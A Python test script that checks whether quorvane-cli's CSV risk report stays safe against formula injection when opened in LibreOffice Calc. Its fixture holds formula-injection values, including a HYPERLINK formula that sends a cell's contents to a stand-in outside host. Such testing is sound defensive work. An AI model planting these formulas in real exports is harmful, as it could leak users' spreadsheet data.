#!/usr/bin/env python3
"""Converts a CSV report written by quorvane-cli with headless LibreOffice Calc and finds every
field of every risk in its own cell, compared with the values `quorvane-cli show --json` gives;
no cell may hold a formula. A control file with a bare formula in quotes proves that the
conversion evaluates formulas at all.

usage: csv_with_libreoffice.py QUORVANE_CLI
"""
import json
import os
import re
import shutil
import subprocess
import sys
import tempfile
import zipfile
from xml.etree import ElementTree

NS = {"m": "http://schemas.openxmlformats.org/spreadsheetml/2006/main"}

# Risk names, a definition and a manager that a spreadsheet would take for formulas, or that
# would split a row or a field.
PROFILE = (
    "Risk=Top\r\n{\r\n"
    "\tRisk==10*10\r\n\t{\r\n\t\tNature==1+1, and more\r\n\t\tManager1==2+2\r\n\t}\r\n"
    "\tRisk=+1\r\n\t{\r\n\t\tNature=-1\r\n\t}\r\n"
    "\tRisk=-1\r\n\t{\r\n\t}\r\n"
    "\tRisk=@SUM(1;2)\r\n\t{\r\n\t\tManager2=@x\r\n\t}\r\n"
    "\tRisk==HYPERLINK(\"http://x.example/?\"&A1;\"x\")\r\n\t{\r\n\t}\r\n"
    "\tRisk=A, B \"quoted\"\r\n\t{\r\n\t\tNature=Line one\r\n\t\tNature=Line two\r\n\t}\r\n"
    "\tRisk=Lone\nline feed\r\n\t{\r\n\t\tReferenceURL=http://a.example/?a=1,b=2\r\n\t}\r\n"
    "}\r\n"
)

HEADER = ["Name", "Risk Value", "Definition", "Weight", "Tolerable Risk", "Due Date", "Notes",
          "Budget Notes", "Budget Value", "Actual Notes", "Actual Value", "Left To Spend",
          "Manager 1", "Manager 2", "References", "Subrisks"]


def fail(message):
    print("FAIL: " + message, file=sys.stderr)
    sys.exit(1)


def text_field(text):
    """A text as the report writes it and the spreadsheet keeps it: on one line, with the
    apostrophe before what would be a formula."""
    text = text.replace("\r", " ").replace("\n", "")
    return "'" + text if text[:1] in ("=", "+", "-", "@", "\t") else text


def walk(risk):
    yield risk
    for subrisk in risk["Subrisks"]:
        yield from walk(subrisk)


def expected_cells(risk):
    return [
        text_field(risk["FullName"]), risk["RiskValue"], text_field(risk["Nature"]), risk["Weight"],
        risk["TolerableRisk"], text_field(risk["DueDate"]), text_field(risk["RiskManagementNotes"]),
        text_field(risk["BudgetText"]), risk["Budget"], text_field(risk["ActualText"]), risk["Actual"],
        risk["AmountLeft"], text_field(risk["Manager1"]), text_field(risk["Manager2"]),
        text_field(", ".join(reference["Name"] for reference in risk["References"])),
        text_field("; ".join(subrisk["Name"] for subrisk in risk["Subrisks"])),
    ]


def column_number(reference):
    letters = re.match(r"[A-Z]+", reference).group(0)
    number = 0
    for letter in letters:
        number = number * 26 + ord(letter) - ord("A") + 1
    return number - 1


def read_sheet(path):
    """Rows of (value, is_formula) per cell, empty cells as ("", False)."""
    with zipfile.ZipFile(path) as book:
        names = book.namelist()
        strings = []
        if "xl/sharedStrings.xml" in names:
            for item in ElementTree.fromstring(book.read("xl/sharedStrings.xml")).findall("m:si", NS):
                strings.append("".join(t.text or "" for t in item.iter("{%s}t" % NS["m"])))
        sheet = ElementTree.fromstring(book.read("xl/worksheets/sheet1.xml"))
    rows = []
    for row in sheet.iter("{%s}row" % NS["m"]):
        cells = []
        for cell in row.findall("m:c", NS):
            index = column_number(cell.get("r"))
            while len(cells) < index:
                cells.append(("", False))
            value = cell.find("m:v", NS)
            inline = cell.find("m:is", NS)
            if cell.get("t") == "s":
                text = strings[int(value.text)]
            elif inline is not None:
                text = "".join(t.text or "" for t in inline.iter("{%s}t" % NS["m"]))
            else:
                text = value.text if value is not None else ""
            cells.append((text, cell.find("m:f", NS) is not None))
        rows.append(cells)
    return rows


def convert(work, files):
    office = shutil.which("soffice") or shutil.which("libreoffice")
    if not office:
        fail("LibreOffice (soffice) is not installed")
    # A profile of its own, so no running or earlier LibreOffice of the user is touched.
    profile = "file://" + os.path.join(work, "office-profile")
    subprocess.run([office, "-env:UserInstallation=" + profile, "--headless", "--norestore",
                    "--infilter=CSV:44,34,76,1", "--convert-to", "xlsx", "--outdir", work] + files,
                   check=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL,
                   env=dict(os.environ, HOME=work), timeout=240)


def main():
    cli = sys.argv[1]
    with tempfile.TemporaryDirectory() as work:
        # The top risk is named after the file: every full name then starts like a formula.
        profile = os.path.join(work, "=10*10.qrv")
        with open(profile, "w", newline="") as file:
            file.write(PROFILE)
        report = os.path.join(work, "report.csv")
        subprocess.run([cli, "report", profile, "--format", "csv", "-o", report, "--today", "01/06/1999"],
                       check=True)
        shown = subprocess.run([cli, "show", profile, "--json", "--today", "01/06/1999"], check=True,
                               stdout=subprocess.PIPE).stdout
        risks = list(walk(json.loads(shown)["root"]))
        control = os.path.join(work, "control.csv")
        with open(control, "w", newline="") as file:
            file.write('Name,Risk Value\r\n"=10*10",100\r\n')
        convert(work, [report, control])
        rows = read_sheet(os.path.join(work, "report.xlsx"))
        control_rows = read_sheet(os.path.join(work, "control.xlsx"))

    if not (control_rows[1][0][1] and control_rows[1][0][0] == "100"):
        fail("the conversion does not evaluate formulas, so it proves nothing: %r" % control_rows)
    if [value for value, _ in rows[0]] != HEADER:
        fail("header %r" % [value for value, _ in rows[0]])
    body = rows[1:]
    if len(body) != len(risks):
        fail("%d rows for %d risks" % (len(body), len(risks)))
    formulas = 0
    for cells, risk in zip(body, risks):
        wanted = expected_cells(risk)
        cells = cells + [("", False)] * (len(HEADER) - len(cells))
        if len(cells) != len(HEADER):
            fail("%d cells in %r" % (len(cells), cells))
        for column, (value, formula), want in zip(HEADER, cells, wanted):
            if formula:
                fail("%s of %r was evaluated as a formula" % (column, risk["FullName"]))
            if isinstance(want, (int, float)) and not isinstance(want, bool):
                if float(value) != want:
                    fail("%s of %r: %r, expected %r" % (column, risk["FullName"], value, want))
            elif value != want:
                fail("%s of %r: %r, expected %r" % (column, risk["FullName"], value, want))
            if isinstance(want, str) and want.startswith("'"):
                formulas += 1
    if formulas < len(risks) + 4:
        fail("only %d texts that look like formulas" % formulas)
    print("PASS: %d risks, %d columns, %d would-be formulas kept as text" % (len(body), len(HEADER), formulas))


if __name__ == "__main__":
    main()
